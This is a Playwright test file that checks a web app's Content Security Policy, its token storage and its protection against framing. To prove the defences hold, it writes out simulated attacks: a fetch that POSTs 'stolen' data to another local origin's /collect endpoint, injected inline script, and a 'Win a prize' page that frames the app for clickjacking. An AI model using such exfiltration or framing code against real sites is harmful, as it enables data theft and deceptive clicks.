// What the page lets in and out, in a real Chromium against the demo back office: the built page
// carries its Content Security Policy and still signs in and syncs under it; it cannot reach
// another origin nor run injected inline script; and the token of a real sign-in is nowhere in
// the clear: not in the address, the page, localStorage, IndexedDB or the database. Served by
// the back office, the page's policy comes as a header too, and no other site may frame it.

import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test } from '@playwright/test';
import { policyOfPage } from '../src/core/contentPolicy';
import { snapshotReadSql } from '../src/core/storeTables';
import type { TestHandle } from '../src/start/testHandle';
import { SignInPage } from './pages/SignInPage';
import { appOrigin, appPort } from './ports';
import { reseedRegions } from './reseed';

declare global {
  var __velunorTest: TestHandle | undefined;
  var __violations: { directive: string; blocked: string }[] | undefined;
}

test.beforeEach(async ({ page }) => {
  await reseedRegions();
  await page.addInitScript(() => {
    globalThis.__violations = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      globalThis.__violations?.push({ directive: event.effectiveDirective, blocked: event.blockedURI });
    });
  });
});

test('under its policy the app signs in and syncs, reaches no other origin and runs no injected script', async ({
  page,
}) => {
  const signIn = new SignInPage(page);
  await signIn.open();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
  await signIn.signInAs('rep@sy.velunor.test');
  // The sign-in's sync has pulled a Snapshot through the worker's SQLite on OPFS.
  // (Stored whole, or in parts: read as the app reads it.)
  await expect
    .poll(() =>
      page.evaluate(
        async (read) =>
          ((await globalThis.__velunorTest!.query(read)) as { v: string | null }[])[0]?.v != null,
        snapshotReadSql,
      ),
    )
    .toBe(true);
  expect(await page.evaluate(() => globalThis.__violations)).toEqual([]);

  const elsewhere = `http://127.0.0.1:${appPort + 9}/collect`;
  const attempt = await page.evaluate(async (address) => {
    const fetched = await fetch(address, { method: 'POST', body: 'stolen' }).then(
      () => 'sent',
      () => 'blocked',
    );
    const script = document.createElement('script');
    script.textContent = 'globalThis.__injectedRan = true;';
    document.body.append(script);
    await new Promise((resolve) => setTimeout(resolve, 100));
    return { fetched, ran: (globalThis as { __injectedRan?: boolean }).__injectedRan === true };
  }, elsewhere);
  expect(attempt).toEqual({ fetched: 'blocked', ran: false });
  const violations = await page.evaluate(() => globalThis.__violations ?? []);
  expect(violations).toContainEqual({ directive: 'connect-src', blocked: elsewhere });
  expect(violations.map((violation) => violation.directive)).toContain('script-src-elem');
});

test('the token of a real sign-in is nowhere in the clear', async ({ page }) => {
  const signIn = new SignInPage(page);
  await signIn.open();
  await signIn.signInAs('rep@sy.velunor.test');
  const token = await page.evaluate(() => globalThis.__velunorTest!.platform.secureStore.read('token'));
  expect(token).toMatch(/.{16,}/);

  const found = await page.evaluate(async (secret) => {
    const bytes = new TextEncoder().encode(secret);
    const holds = (value: unknown): boolean => {
      if (typeof value === 'string') return value.includes(secret);
      if (value instanceof ArrayBuffer || ArrayBuffer.isView(value)) {
        const view =
          value instanceof ArrayBuffer
            ? new Uint8Array(value)
            : new Uint8Array(value.buffer, value.byteOffset, value.byteLength);
        for (let i = 0; i + bytes.length <= view.length; i++) {
          if (bytes.every((b, j) => view[i + j] === b)) return true;
        }
        return false;
      }
      if (typeof value === 'object' && value !== null) return Object.values(value).some(holds);
      return false;
    };
    const places: string[] = [];
    if (holds(location.href)) places.push('address');
    if (holds(document.documentElement.outerHTML)) places.push('page');
    if (holds(document.title)) places.push('title');
    for (let i = 0; i < localStorage.length; i++) {
      const key = localStorage.key(i)!;
      if (holds(key) || holds(localStorage.getItem(key))) places.push(`localStorage/${key}`);
    }
    if (holds(JSON.stringify({ ...sessionStorage }))) places.push('sessionStorage');
    for (const info of await indexedDB.databases()) {
      const db = await new Promise<IDBDatabase>((resolve, reject) => {
        const req = indexedDB.open(info.name!);
        req.onsuccess = () => resolve(req.result);
        req.onerror = () => reject(req.error);
      });
      for (const name of Array.from(db.objectStoreNames)) {
        const store = db.transaction(name).objectStore(name);
        const all = await Promise.all(
          [store.getAllKeys(), store.getAll()].map(
            (req) => new Promise<unknown>((resolve) => (req.onsuccess = () => resolve(req.result))),
          ),
        );
        if (holds(all)) places.push(`indexedDB/${info.name}/${name}`);
      }
      db.close();
    }
    const { query } = globalThis.__velunorTest!;
    for (const table of ['kv', 'snapshot_parts', 'outbox', 'activity']) {
      if (holds(await query(`SELECT * FROM ${table}`))) places.push(`database/${table}`);
    }
    return places;
  }, token!);
  expect(found).toEqual([]);
});

test('the back office sends the page its policy as a header, and another site cannot frame the app', async ({
  page,
}) => {
  const answer = await page.request.get('/');
  const header = answer.headers()['content-security-policy'];
  const meta = policyOfPage(await answer.text());
  expect(meta).toContain("connect-src 'self'");
  expect(header).toBe(`${meta}; frame-ancestors 'none'`);
  expect(answer.headers()['x-content-type-options']).toBe('nosniff');

  // A page of another origin on this machine that puts the app in a frame, to make a tap land on
  // it unseen.
  const framing = createServer((_request, response) => {
    response.writeHead(200, { 'content-type': 'text/html' });
    response.end(
      `<!doctype html><title>Win a prize</title><iframe src="${appOrigin}/" width="360" height="700"></iframe>`,
    );
  });
  await new Promise<void>((resolve) => framing.listen(0, '127.0.0.1', resolve));
  const { port } = framing.address() as AddressInfo;
  const elsewhere = `http://127.0.0.1:${port}`;
  try {
    // The outer page's load waits for its frame's.
    await page.goto(`${elsewhere}/prize.html`);
    const frame = page.frames().find((candidate) => candidate !== page.mainFrame());
    expect(frame).toBeDefined();
    // The frame holds the browser's own error page, never the app.
    const inFrame = await frame!
      .evaluate(() => ({ address: location.href, app: document.getElementById('root') !== null }))
      .catch((error: Error) => ({ address: frame!.url(), app: false, error: error.message }));
    expect(inFrame).toMatchObject({ app: false });
    expect(inFrame.address).not.toContain(appOrigin);
  } finally {
    framing.close();
  }
});
